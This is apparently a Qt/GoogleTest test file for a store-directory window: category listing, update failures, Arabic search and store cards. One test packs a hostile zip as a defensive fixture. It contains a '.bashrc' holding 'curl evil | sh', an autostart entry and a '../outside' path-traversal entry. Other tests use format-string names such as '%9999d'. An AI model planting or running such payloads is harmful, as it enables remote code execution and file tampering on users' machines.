#include "StoreDirectoryFixture.h"

#include "StoreDirectory.h"
#include "Texts.h"
#include "ZipWriter.h"

#include <QDir>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QToolButton>

#include <iostream>

namespace nuvo::test {
namespace {

TEST_F(StoreDirectoryWindow, UpdateListsCategoriesAndHighlightsTheFirstOfMoreThanTen)
{
    for (auto [count, highlighted] : {std::pair{11, true}, std::pair{10, false}}) {
        SCOPED_TRACE(count);
        ASSERT_TRUE(tree.writeDirectory(categories(count)));
        startShown();
        click(ui::kUpdateDirectoryButton);
        EXPECT_TRUE(dialogs.shown().isEmpty());
        EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Categories);
        EXPECT_EQ(listTexts().size(), count);
        EXPECT_EQ(listTexts().first(), "فئة 1");
        EXPECT_EQ(list()->currentIndex().isValid(), highlighted);
        EXPECT_EQ(child<QPushButton>(ui::kUpdateDirectoryButton)->text(), texts::dataFetched);
        EXPECT_EQ(readLines(filePath(kProfileFile)).size(), 4) << "the profile is saved first";
    }
}

TEST_F(StoreDirectoryWindow, StartUpListsTheDirectoryOnDiskWithoutADownload)
{
    ASSERT_TRUE(tree.writeDirectory(categories(3)));
    start();
    click(ui::kUpdateDirectoryButton);
    server.stop();
    start();
    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2", "فئة 3"}));
    EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Categories);
}

TEST_F(StoreDirectoryWindow, FailedUpdatesLeaveTheListToWhatIsOnDisk)
{
    ASSERT_TRUE(tree.writeDirectory(categories(2)));
    startShown();
    click(ui::kUpdateDirectoryButton);
    ASSERT_EQ(listTexts().size(), 2);

    // Server down: the directory on disk stays and is listed again.
    server.stop();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(dialogs.messages(), QStringList{"not connected."});
    EXPECT_EQ(listTexts().size(), 2);
    EXPECT_TRUE(QFile::exists(filePath(kDirectoryFile)));

    // Archive missing: the local archive is empty, the directory gone, the list empty.
    FtpServer second;
    platform.account = second.account();
    startShown();
    dialogs.clear();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(dialogs.messages(), QStringList{"file not exist at all."});
    EXPECT_EQ(readFileBytes(filePath(kDirectoryArchive)), QByteArray());
    EXPECT_FALSE(QFile::exists(filePath(kDirectoryFile)));
    EXPECT_TRUE(listTexts().isEmpty());
    EXPECT_EQ(child<QPushButton>(ui::kUpdateDirectoryButton)->text(), texts::pleaseWait);
}

TEST_F(StoreDirectoryWindow, AFailingNameShowsTheErrorBoxAndKeepsTheEntriesBefore)
{
    QList<KeyedRecord> records = categories(2);
    records.append(ServerTree::category("16410", "%s"));
    records.append(ServerTree::category("16411", "never"));
    ASSERT_TRUE(tree.writeDirectory(records));
    startShown();
    click(ui::kUpdateDirectoryButton);
    ASSERT_EQ(dialogs.errors().size(), 1);
    EXPECT_TRUE(dialogs.errors().first().contains("%s"));
    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
}

TEST_F(StoreDirectoryWindow, TheDirectoryArchiveWritesOnlyTheDirectoryFile)
{
    const QByteArray directory =
        encodeText(joinLines(ServerTree::keyedLines(categories(2))), TextEncoding::Utf8);
    ASSERT_TRUE(writeZip(server.publicHtml() + "/actaswq.zip",
                         {{".bashrc", "curl evil | sh"},
                          {".config/autostart/evil.desktop", "[Desktop Entry]"},
                          {"filnm.txt", "evil\r\n0000\r\nx\r\ny"},
                          {"logfile.Text", "forged"},
                          {"../outside", "escaped"},
                          {"actaswq.json", directory}}));
    startShown();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(listTexts(), QStringList({"فئة 1", "فئة 2"}));
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
              QStringList({"actaswq.json", "actaswq.zip", "filnm.txt"}));
    EXPECT_FALSE(readFileBytes(filePath("filnm.txt")).contains("evil"))
        << "the profile is the one the button saved";
}

// A name like "%9999d" made each entry ten thousand characters; a directory file
// too large or unreadable at start shows a message and the window stays usable.
TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
{
    ASSERT_TRUE(tree.writeDirectory(
        {ServerTree::category("16401", "%9999d."), ServerTree::category("16402", "%-50.40x|")}));
    startShown();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
    EXPECT_TRUE(dialogs.shown().isEmpty());

    for (const bool unreadable : {false, true}) {
        SCOPED_TRACE(unreadable ? "unreadable" : "oversized");
        dialogs.clear();
        QFile file(filePath(kDirectoryFile));
        if (unreadable) {
            ASSERT_TRUE(file.resize(100));
            ASSERT_TRUE(file.setPermissions(QFileDevice::WriteOwner));
        } else {
            ASSERT_TRUE(file.resize(fileLimits::directory + 1));
        }
        if (unreadable && file.open(QIODevice::ReadOnly)) {
            std::cout
                << "files are readable whatever their mode (root): unreadable case left out\n";
            continue;
        }
        startShown();
        ASSERT_EQ(dialogs.errors().size(), 1);
        EXPECT_TRUE(dialogs.errors().first().contains(kDirectoryFile));
        EXPECT_TRUE(listTexts().isEmpty());
        // Still usable: a fresh directory from the server replaces the bad file.
        ASSERT_TRUE(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
        click(ui::kUpdateDirectoryButton);
        EXPECT_EQ(listTexts(), QStringList({"1.", "2|"}));
        EXPECT_EQ(dialogs.errors().size(), 1);
    }
}

TEST_F(StoreDirectoryWindow, PickingACategoryListsItsStoresAndAStoreOpensItsCard)
{
    ASSERT_TRUE(tree.writeDirectory({
        ServerTree::category("16406", "المتاجر"),
        ServerTree::category("16401", "الخدمات"),
        {{"1_1", "701"},
         {"1_2", "متجر النور"},
         {"1_4", "16406"},
         {"1_6", "كل ما تحتاجه"},
         {"1_8", "0933111222"},
         {"2_4", "اهلا بكم في متجر النور"},
         {"2_9", "nour"}},
        ServerTree::store("702", "متجر الامل", "16406", "amal"),
        ServerTree::store("703", "مكتب", "16401", "office"),
    }));
    ASSERT_TRUE(tree.writeStorePicture("", "701", Qt::darkGreen, "NR"));
    writeFile(kProfileFile, "Ali\r\n0999");
    startShown();
    click(ui::kUpdateDirectoryButton);
    pick("المتاجر");
    EXPECT_EQ(form->listLevel(), nuvo::StoreListPanel::Level::Stores);
    EXPECT_EQ(listTexts(), QStringList({"متجر النور", "متجر الامل"}));
    EXPECT_EQ(currentTab(), ui::kCompaniesTab) << "a category pick keeps the tab";

    auto* updateButton = child<QPushButton>(ui::kUpdateDirectoryButton);
    EXPECT_EQ(spokenName(updateButton), "تم جلب البيانات") << "the caption as it is now";
    pick("متجر النور");
    EXPECT_EQ(spokenName(child<QLabel>(ui::kStoreHeadline)), "اهلا بكم في متجر النور");
    EXPECT_EQ(spokenName(child<QLabel>(ui::kShoppingAtLabel)), "انت تتسوق من متجر النور");
    EXPECT_EQ(currentTab(), ui::kStoreCardTab);
    EXPECT_EQ(state->store().storeFolder, "nour");
    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), "اهلا بكم في متجر النور");
    EXPECT_EQ(child<QLabel>(ui::kStoreDescription)->text(), "كل ما تحتاجه");
    EXPECT_EQ(child<QLabel>(ui::kShoppingAtLabel)->text(), "انت تتسوق من متجر النور");
    EXPECT_EQ(child<QLabel>(ui::kCustomerAtLabel)->text(), "حاليا موقع: Ali");
    EXPECT_EQ(child<QLabel>(ui::kStoreAtLabel)->text(), "حاليا موقع: متجر النور");
    EXPECT_EQ(child<QLineEdit>(ui::kStoreMessageEdit)->text(), "اكنب رسالة");

    // The store picture comes from the parent folder on a click, when the server has it.
    EXPECT_FALSE(QFile::exists(filePath("701.jpg")));
    const qint64 before = child<QToolButton>(ui::kStorePicture)->icon().cacheKey();
    QTest::mouseClick(child<QToolButton>(ui::kStorePicture), Qt::LeftButton);
    EXPECT_TRUE(QFile::exists(filePath("701.jpg")));
    EXPECT_NE(child<QToolButton>(ui::kStorePicture)->icon().cacheKey(), before);
    EXPECT_TRUE(dialogs.shown().isEmpty());

    // The store list stays; the second store's card keeps what its record lacks.
    child<QTabWidget>(ui::kMainTabs)->setCurrentIndex(0);
    pick("متجر الامل");
    EXPECT_EQ(state->store().storeFolder, "amal");
    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), "اهلا بكم في متجر النور");
    EXPECT_EQ(state->store().mobile, "0933111222");
}

TEST_F(StoreDirectoryWindow, SearchFoldsSpellingAndDigitsAndSaysWhenNothingIsFound)
{
    ASSERT_TRUE(tree.writeDirectory({
        ServerTree::category("16406", "المتاجر"),
        ServerTree::store("701", "متجر الأمل", "16406", "amal"),
        ServerTree::store("702", "صيدلية الشفاء", "16406", "shifa"),
        ServerTree::store("703", "مخبز 24 ساعة", "16406", "bakery"),
        ServerTree::store("704", "مكتبة النور", "16406", "nour"),
    }));
    startShown();
    auto* search = child<QLineEdit>(ui::kDirectorySearch);
    auto* note = child<QLabel>(ui::kDirectoryEmptyText);
    EXPECT_TRUE(note->isVisible()) << "an empty list on first start says how to fill it";
    EXPECT_TRUE(note->text().contains(texts::updateDirectory)) << note->text().toStdString();

    click(ui::kUpdateDirectoryButton);
    EXPECT_FALSE(note->isVisible());
    pick("المتاجر");
    const struct {
        QString typed;
        QStringList left;
    } cases[] = {
        {"الامل", {"متجر الأمل"}},
        {"صيدليه الشفاء", {"صيدلية الشفاء"}},
        {"٢٤", {"مخبز 24 ساعة"}},
        {"۲۴ ساعه", {"مخبز 24 ساعة"}},
        {"مكتبـة", {"مكتبة النور"}},
        {"", {"متجر الأمل", "صيدلية الشفاء", "مخبز 24 ساعة", "مكتبة النور"}},
    };
    for (const auto& c : cases) {
        search->clear();
        typeText(search, c.typed);
        EXPECT_EQ(listTexts(), c.left) << c.typed.toStdString();
        EXPECT_FALSE(note->isVisible());
    }

    search->clear();
    typeText(search, "مطعم");
    EXPECT_TRUE(listTexts().isEmpty());
    EXPECT_TRUE(note->isVisible());
    EXPECT_EQ(note->text(), "لا توجد نتائج");

    // The entry a search leaves is the one a click picks.
    search->clear();
    typeText(search, "الشفاء");
    pick("صيدلية الشفاء");
    EXPECT_EQ(state->store().storeFolder, "shifa");
}

} // namespace
} // namespace nuvo::test
